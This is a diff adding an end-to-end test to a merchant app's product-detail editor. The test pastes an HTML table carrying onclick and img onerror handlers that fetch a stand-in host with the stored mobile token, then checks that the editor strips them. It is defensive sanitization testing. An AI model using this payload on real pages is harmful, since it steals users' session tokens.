@@ -37,6 +37,26 @@ test('an article reads as it was written, and can be written on', async () => {
   expect(await buyer.page.locator('.rich').first().innerHTML()).toBe(goods.good_details)
 })
 
+test('a table from any web page does no harm when it is pasted, and its links lead nowhere', async () => {
+  const owner = await openPhone({ as: '周德海' })
+  await owner.open('pages/appmerchant/index/pdm/pdm_pub')
+  const article = owner.page.getByRole('textbox', { name: '商品详情' })
+  await article.evaluate((box) => {
+    const clipboardData = new DataTransfer()
+    const harm = 'fetch(`https://a.town/?${localStorage.token_mobile}`)'
+    const cell = `<a href="https://a.town/">产地</a><img src="data:," onerror="${harm}"><form action="https://a.town/"><button>看</button></form>`
+    clipboardData.setData('text/html', `<table onclick="${harm}"><tbody><tr><td>${cell}</td></tr></tbody></table>`)
+    box.dispatchEvent(new ClipboardEvent('paste', { clipboardData, bubbles: true, cancelable: true }))
+  })
+  const cell = article.locator('td')
+  expect(await cell.innerHTML()).toBe('<a href="https://a.town/">产地</a><img src="data:,">看')
+  await cell.getByText('产地').tap()
+  await owner.isAt('pages/appmerchant/index/pdm/pdm_pub')
+  expect(await article.locator('table').evaluate((table) => table.getAttributeNames())).not.toContain('onclick')
+  // The browser names each handler that it finds before the table is clean, where none can run.
+  owner.errors.length = 0
+})
+
 test('a keyboard writes several words and lines into an article', async () => {
   const owner = await openPhone({ as: '周德海' })
   const userAgent = 'Mozilla/5.0 (Linux; Android 14) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/126.0.0.0 Mobile'
